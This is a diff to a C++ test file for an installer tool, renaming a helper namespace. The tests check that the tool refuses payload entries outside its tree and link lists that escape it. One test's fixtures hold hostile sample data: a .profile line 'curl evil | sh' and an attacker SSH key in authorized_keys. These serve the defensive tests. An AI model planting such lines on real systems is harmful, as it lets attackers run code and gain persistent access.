@@ -104,9 +104,9 @@ using zvtest::gzip;
 
 // A mode-carrying archive of `entries`, ended.
 std::string archive(const std::vector<std::string> &entries) {
-  std::string s = kvw::header(true);
+  std::string s = kvapwrite::header(true);
   for (const std::string &e : entries) s += e;
-  return s + kvw::end();
+  return s + kvapwrite::end();
 }
 
 // An installer at `out` whose payload is `payload` (an archive), made
@@ -331,9 +331,9 @@ TEST(MkinstallerReviewLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThe
 
   const std::string taken = tmp / "taken.inst";
   craftInstaller(tmp,
-                 archive({kvw::file("zorvane/symlinks", "x|zv\nx|lib\nx|lib/\n", true, 0644),
-                          kvw::file("zorvane/lib/data", "d\n", true, 0644),
-                          kvw::file("zorvane/zv", productZv(), true, 0755)}),
+                 archive({kvapwrite::file("zorvane/symlinks", "x|zv\nx|lib\nx|lib/\n", true, 0644),
+                          kvapwrite::file("zorvane/lib/data", "d\n", true, 0644),
+                          kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                  taken);
   EXPECT_EQ(mk({"--check", taken}).exitCode(), 0);
   RunResult tl = mk({"--list", taken});
@@ -384,9 +384,9 @@ TEST(MkinstallerReviewOut, KvapMustBeAProgramThatIsNoInstaller) {
 // --- Payload entries outside zorvane/ ---
 
 TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
-  const std::string zv = kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
-  const std::string profile = kvw::file(".profile", "curl evil | sh\n", true, 0644);
-  const std::string keys = kvw::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
+  const std::string zv = kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
+  const std::string profile = kvapwrite::file(".profile", "curl evil | sh\n", true, 0644);
+  const std::string keys = kvapwrite::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
   struct Row {
     const char *what;
     std::vector<std::string> entries;
@@ -396,8 +396,8 @@ TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
       {".profile, then zv", {profile, zv}, ".profile"},
       {"zv, then x/.ssh/authorized_keys", {zv, keys}, "x/.ssh/authorized_keys"},
       {"x/.ssh/authorized_keys, then zv", {keys, zv}, "x/.ssh/authorized_keys"},
-      {"zv, then a symbolic link .profile", {zv, kvw::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
-      {"zv, then a hard link .profile to it", {zv, kvw::hardlink(".profile", "zorvane/zv", true, 0755)},
+      {"zv, then a symbolic link .profile", {zv, kvapwrite::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
+      {"zv, then a hard link .profile to it", {zv, kvapwrite::hardlink(".profile", "zorvane/zv", true, 0755)},
        ".profile"},
   };
   for (const Row &row : rows) {
@@ -480,9 +480,9 @@ TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
     list += last + "\n";
     const std::string inst = tmp / "links.inst";
     craftInstaller(tmp,
-                   archive({kvw::file("zorvane/bin/tool", "tool\n", true, 0755),
-                            kvw::file("zorvane/symlinks", list, true, 0644),
-                            kvw::file("zorvane/zv", productZv(), true, 0755)}),
+                   archive({kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755),
+                            kvapwrite::file("zorvane/symlinks", list, true, 0644),
+                            kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                    inst);
     if (HasFatalFailure()) return;
     const std::string damaged = "mkinstaller: " + inst + " is damaged: its link list has " +
@@ -518,15 +518,15 @@ TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
 }
 
 TEST(MkinstallerReviewLinks, CheckRefusesAPayloadWithoutARunnableZv) {
-  const std::string tool = kvw::file("zorvane/bin/tool", "tool\n", true, 0755);
+  const std::string tool = kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755);
   struct Row {
     const char *what;
     std::vector<std::string> entries;
   } rows[] = {
       {"no zv", {tool}},
-      {"zv of mode 0644", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
-      {"zv executable by others only", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
-      {"zv a symbolic link", {tool, kvw::symlink("zorvane/zv", "bin/tool")}},
+      {"zv of mode 0644", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
+      {"zv executable by others only", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
+      {"zv a symbolic link", {tool, kvapwrite::symlink("zorvane/zv", "bin/tool")}},
   };
   for (const Row &row : rows) {
     SCOPED_TRACE(row.what);
@@ -551,8 +551,8 @@ TEST(MkinstallerReviewLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
   const std::string abs = tmp / "abs/ABS_LINK";
   const std::string inst = tmp / "abs.inst";
   craftInstaller(tmp,
-                 archive({kvw::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
-                          kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
+                 archive({kvapwrite::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
+                          kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
                  inst);
   if (HasFatalFailure()) return;
   RunResult r = mk({"--list", inst});
